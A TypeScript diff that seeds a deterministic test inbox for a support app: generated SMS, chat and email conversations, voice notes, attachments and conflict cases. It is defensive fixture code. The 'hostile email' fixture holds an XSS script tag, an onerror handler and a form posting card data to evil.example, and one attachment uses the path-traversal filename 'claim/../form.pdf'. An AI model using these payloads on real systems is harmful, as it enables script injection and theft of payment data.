@@ -1,0 +1,259 @@
+// The seeded generator of one organization's inbox: deterministic conversations across the
+// channels, a few fixed threads that screens and tests rely on (a long SMS thread, voice
+// notes, attachments of each kind, hostile e-mail HTML) and their files.
+import type { Conversation, ConversationMessage, MessageAttachment } from '../../../shared/inbox/contract';
+
+export interface StoredFile {
+  id: string;
+  contentType: string;
+  filename: string;
+  bytes: Buffer;
+}
+
+export interface InboxSeedOptions {
+  /** Number of generated conversations besides the fixed ones. */
+  conversations: number;
+  /** Messages of the long thread. */
+  longThread: number;
+  /** Start of the seeded timeline (ms); every time is derived from it. */
+  epoch: number;
+}
+
+export interface SeededInbox {
+  conversations: Conversation[];
+  messages: Map<string, ConversationMessage[]>;
+  files: Map<string, StoredFile>;
+}
+
+export const DEFAULT_INBOX_SEED: InboxSeedOptions = { conversations: 200, longThread: 120, epoch: Date.UTC(2026, 0, 1) };
+
+/** Ids of the fixed conversations. */
+export const FIXED_CONVERSATIONS = {
+  longThread: 'c0ffee000000000000000001',
+  voice: 'c0ffee000000000000000002',
+  hostileEmail: 'c0ffee000000000000000003',
+  attachments: 'c0ffee000000000000000004',
+  closedConflict: 'c0ffee000000000000000005',
+  openConflict: 'c0ffee000000000000000006',
+} as const;
+
+export const FIXED_FILES = {
+  image: 'f11e00000000000000000001',
+  audio: 'f11e00000000000000000002',
+  pdf: 'f11e00000000000000000003',
+  voice: 'f11e00000000000000000004',
+} as const;
+
+/** A small deterministic generator (mulberry32), so a seed replays the same inbox. */
+function prng(seed: number): () => number {
+  let a = seed >>> 0;
+  return () => {
+    a = (a + 0x6d2b79f5) >>> 0;
+    let t = a;
+    t = Math.imul(t ^ (t >>> 15), t | 1);
+    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
+    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
+  };
+}
+
+const FIRST = ['Ava', 'Ben', 'Chloe', 'Diego', 'Elif', 'Farah', 'Gus', 'Hana', 'Ivan', 'June', 'Kofi', 'Lena', 'Milo', 'Nia', 'Omar', 'Pia'];
+const LAST = ['Reyes', 'Stone', 'Tanaka', 'Umar', 'Vance', 'Weiss', 'Xu', 'Young', 'Zamora', 'Brooks', 'Cole', 'Dahl'];
+const LINES = ['Is my policy active?', 'Can I change my address?', 'Thanks, that helps!', 'When is the payment due?', 'Please call me back.', 'I sent the documents.'];
+const PRIORITIES = ['low', 'normal', 'high', 'urgent'];
+
+const hexId = (prefix: string, n: number) => `${prefix}${n.toString(16).padStart(24 - prefix.length, '0')}`;
+const iso = (ms: number) => new Date(ms).toISOString();
+
+/** A 1×1 PNG, and a short silent 8 kHz mono WAV (a voice note the browser can play). */
+const PNG_1PX = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');
+function silentWav(samples = 8000): Buffer {
+  const data = samples * 2;
+  const b = Buffer.alloc(44 + data);
+  b.write('RIFF', 0);
+  b.writeUInt32LE(36 + data, 4);
+  b.write('WAVEfmt ', 8);
+  b.writeUInt32LE(16, 16);
+  b.writeUInt16LE(1, 20);
+  b.writeUInt16LE(1, 22);
+  b.writeUInt32LE(8000, 24);
+  b.writeUInt32LE(16000, 28);
+  b.writeUInt16LE(2, 32);
+  b.writeUInt16LE(16, 34);
+  b.write('data', 36);
+  b.writeUInt32LE(data, 40);
+  return b;
+}
+
+function message(conversationId: string, n: number, at: number, fields: Partial<ConversationMessage> = {}): ConversationMessage {
+  return {
+    id: hexId(`${conversationId.slice(0, 8)}`, n),
+    conversationId,
+    channel: 'sms',
+    direction: n % 2 === 0 ? 'inbound' : 'outbound',
+    body: `Message ${n + 1}`,
+    sender: { type: 'phone', address: '+15557770000', name: 'Customer' },
+    recipient: { type: 'phone', address: '+15550009999', name: 'Orvane' },
+    attachments: [],
+    channelMetadata: { status: 'delivered' },
+    purpose: 'customer',
+    sentByAssistant: false,
+    createdAt: iso(at),
+    updatedAt: iso(at),
+    ...fields,
+  };
+}
+
+function conversation(id: string, at: number, fields: Partial<Conversation>): Conversation {
+  return {
+    id,
+    channel: 'sms',
+    status: 'open',
+    priority: 'normal',
+    assignedUserId: null,
+    pinned: false,
+    unreadCount: 0,
+    hasUnread: false,
+    lastReadAt: null,
+    lastMessageAt: iso(at),
+    lastMessagePreview: '',
+    isEmail: false,
+    messageCount: 0,
+    customerPhoneE164: '+15557770000',
+    orgPhoneE164: '+15550009999',
+    ticket: null,
+    ticketStatus: null,
+    contactName: 'Customer',
+    createdAt: iso(at - 3_600_000),
+    updatedAt: iso(at),
+    tags: [],
+    ...fields,
+  };
+}
+
+export const HOSTILE_EMAIL_HTML =
+  '<p>Hello <b>agent</b></p><script>window.__pwned = true</script>' +
+  '<img src="x" onerror="window.__pwned = true">' +
+  '<form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>' +
+  '<img src="https://tracker.example/pixel.png" alt="tracker">' +
+  '<a href="https://example.com/help">help page</a>';
+
+export function seedInbox(options: InboxSeedOptions, memberIds: readonly string[]): SeededInbox {
+  const random = prng(0x1a2b3c);
+  return { ...seedConversations(options, memberIds, random, options.epoch), files: fixedFiles() };
+}
+
+/** The stored files the seeded messages point at. */
+export function fixedFiles(): Map<string, StoredFile> {
+  const files = new Map<string, StoredFile>();
+  files.set(FIXED_FILES.image, { id: FIXED_FILES.image, contentType: 'image/png', filename: 'photo.png', bytes: PNG_1PX });
+  files.set(FIXED_FILES.audio, { id: FIXED_FILES.audio, contentType: 'audio/wav', filename: 'greeting.wav', bytes: silentWav() });
+  files.set(FIXED_FILES.pdf, { id: FIXED_FILES.pdf, contentType: 'application/pdf', filename: 'claim/../form.pdf', bytes: Buffer.from('%PDF-1.4\n%%EOF\n') });
+  files.set(FIXED_FILES.voice, { id: FIXED_FILES.voice, contentType: 'audio/wav', filename: 'voice.wav', bytes: silentWav(16000) });
+  return files;
+}
+
+function seedConversations(options: InboxSeedOptions, memberIds: readonly string[], random: () => number, epoch: number): Omit<SeededInbox, 'files'> {
+  const conversations: Conversation[] = [];
+  const messages = new Map<string, ConversationMessage[]>();
+
+  // Generated conversations: each a minute apart going back from the epoch, so the fixed ones stay newest.
+  for (let i = 0; i < options.conversations; i += 1) {
+    const at = epoch - (i + 1) * 60_000;
+    const roll = random();
+    const channel = roll < 0.6 ? 'sms' : roll < 0.85 ? 'livechat' : roll < 0.97 ? 'email' : 'whatsapp';
+    const first = FIRST[Math.floor(random() * FIRST.length)]!;
+    const last = LAST[Math.floor(random() * LAST.length)]!;
+    const unread = random() < 0.2 ? 1 + Math.floor(random() * 4) : 0;
+    const assigned = random() < 0.5 && memberIds.length > 0 ? memberIds[Math.floor(random() * memberIds.length)]! : null;
+    const closed = random() < 0.15;
+    const ticketed = random() < 0.1;
+    conversations.push(
+      conversation(hexId('ca', i), at, {
+        channel,
+        isEmail: channel === 'email',
+        contactName: `${first} ${last}`,
+        contactEmail: `${first}.${last}@example.com`.toLowerCase(),
+        customerPhoneE164: `+1555${String(1_000_000 + i).slice(-7)}`,
+        status: closed ? 'closed' : 'open',
+        priority: PRIORITIES[Math.floor(random() * PRIORITIES.length)]!,
+        assignedUserId: assigned,
+        unreadCount: unread,
+        hasUnread: unread > 0,
+        lastMessagePreview: LINES[Math.floor(random() * LINES.length)]!,
+        messageCount: 3,
+        ticket: ticketed ? { number: 1000 + i, tags: [], firstResponseAt: null, resolvedAt: null } : null,
+        ticketStatus: ticketed ? 'open' : null,
+      }),
+    );
+  }
+
+  // The long thread: newest of all, messages a minute apart, oldest first in storage.
+  const longAt = epoch + 10 * 60_000;
+  const long: ConversationMessage[] = [];
+  for (let n = 0; n < options.longThread; n += 1) long.push(message(FIXED_CONVERSATIONS.longThread, n, longAt - (options.longThread - n) * 60_000));
+  long.splice(1, 1, message(FIXED_CONVERSATIONS.longThread, 1, longAt - (options.longThread - 1) * 60_000, { purpose: 'system', direction: 'outbound', body: 'Conversation assigned to Dana Demo' }));
+  messages.set(FIXED_CONVERSATIONS.longThread, long);
+  conversations.push(
+    conversation(FIXED_CONVERSATIONS.longThread, longAt, {
+      contactName: 'Lena Long',
+      customerPhoneE164: '+15557770001',
+      messageCount: long.length,
+      unreadCount: 2,
+      hasUnread: true,
+      lastMessagePreview: long.at(-1)?.body ?? '',
+    }),
+  );
+
+  const voiceAt = epoch + 9 * 60_000;
+  const audio = (fileId: string | undefined, status: string): MessageAttachment => ({ status, fileId, contentType: 'audio/wav', filename: 'voice.wav', size: 32044 });
+  messages.set(FIXED_CONVERSATIONS.voice, [
+    message(FIXED_CONVERSATIONS.voice, 0, voiceAt - 3 * 60_000, { body: '', attachments: [audio(FIXED_FILES.voice, 'pending')], channelMetadata: { status: 'delivered', voice: { transcriptionStatus: 'pending', durationMs: 2000 } } }),
+    message(FIXED_CONVERSATIONS.voice, 2, voiceAt - 2 * 60_000, { body: '  Please renew my policy.  ', attachments: [audio(FIXED_FILES.voice, 'ready')], channelMetadata: { status: 'delivered', voice: { transcriptionStatus: 'completed', durationMs: 65_000 } } }),
+    message(FIXED_CONVERSATIONS.voice, 3, voiceAt - 60_000, { body: 'We will renew it today.', channelMetadata: { status: 'failed', errorMessage: 'Carrier rejected the message' } }),
+  ]);
+  conversations.push(conversation(FIXED_CONVERSATIONS.voice, voiceAt, { contactName: 'Victor Voice', customerPhoneE164: '+15557770002', messageCount: 3, lastMessagePreview: 'We will renew it today.' }));
+
+  const mailAt = epoch + 8 * 60_000;
+  const mail = (n: number, at: number, subject: string, body: string, direction: 'inbound' | 'outbound') =>
+    message(FIXED_CONVERSATIONS.hostileEmail, n, at, {
+      channel: 'email',
+      direction,
+      subject,
+      body,
+      sender: direction === 'inbound' ? { type: 'email', address: 'mallory@example.com', name: 'Mallory Mail' } : { type: 'email', address: 'support@orvane.test', name: 'Support' },
+      recipient: direction === 'inbound' ? { type: 'email', address: 'support@orvane.test', name: 'Support' } : { type: 'email', address: 'mallory@example.com', name: 'Mallory Mail' },
+    });
+  messages.set(FIXED_CONVERSATIONS.hostileEmail, [mail(0, mailAt - 2 * 60_000, 'Invoice overdue', HOSTILE_EMAIL_HTML, 'inbound'), mail(2, mailAt - 60_000, '   ', '<p>Second mail</p>', 'inbound')]);
+  conversations.push(
+    conversation(FIXED_CONVERSATIONS.hostileEmail, mailAt, { channel: 'email', isEmail: true, contactName: 'Mallory Mail', contactEmail: 'mallory@example.com', customerPhoneE164: '+15557770003', messageCount: 2, unreadCount: 1, hasUnread: true, lastMessagePreview: '<b>Second</b> mail' }),
+  );
+
+  const filesAt = epoch + 7 * 60_000;
+  messages.set(FIXED_CONVERSATIONS.attachments, [
+    message(FIXED_CONVERSATIONS.attachments, 0, filesAt - 60_000, {
+      body: 'Here are the files',
+      attachments: [
+        { status: 'ready', fileId: FIXED_FILES.image, contentType: 'image/png', filename: 'photo.png', size: PNG_1PX.length },
+        { status: 'ready', fileId: FIXED_FILES.audio, contentType: 'audio/wav', filename: 'greeting.wav', size: 16044 },
+        { status: 'ready', fileId: FIXED_FILES.pdf, contentType: 'application/pdf', filename: 'claim/../form.pdf', size: 15 },
+        { status: 'failed', contentType: 'image/jpeg', failureReason: 'The carrier dropped the file.' },
+      ],
+    }),
+  ]);
+  conversations.push(conversation(FIXED_CONVERSATIONS.attachments, filesAt, { contactName: 'Faye Files', customerPhoneE164: '+15557770004', messageCount: 1, lastMessagePreview: 'Here are the files', ticket: { number: 77, tags: ['claims'] }, ticketStatus: 'pending' }));
+
+  // A closed conversation whose customer already has an open one: reopening it conflicts.
+  conversations.push(conversation(FIXED_CONVERSATIONS.closedConflict, epoch + 6 * 60_000, { contactName: 'Carl Conflict', customerPhoneE164: '+15557770005', status: 'closed', lastMessagePreview: 'Closed thread' }));
+  conversations.push(conversation(FIXED_CONVERSATIONS.openConflict, epoch - 90 * 24 * 3_600_000, { contactName: 'Carl Conflict', customerPhoneE164: '+15557770005', lastMessagePreview: 'Open thread', lastMessageAt: null }));
+
+  return { conversations, messages };
+}
+
+/** The messages of a generated conversation, made when first asked for. */
+export function generatedMessages(conv: Conversation): ConversationMessage[] {
+  const at = Date.parse(conv.lastMessageAt ?? conv.createdAt ?? '') || 0;
+  const channel = conv.isEmail ? 'email' : conv.channel === 'livechat' ? 'livechat' : 'sms';
+  return [0, 1, 2].map((n) =>
+    message(conv.id, n, at - (2 - n) * 60_000, { channel, body: n === 2 ? (conv.lastMessagePreview ?? '') : `Message ${n + 1}`, ...(channel === 'email' ? { subject: 'Question' } : {}) }),
+  );
+}
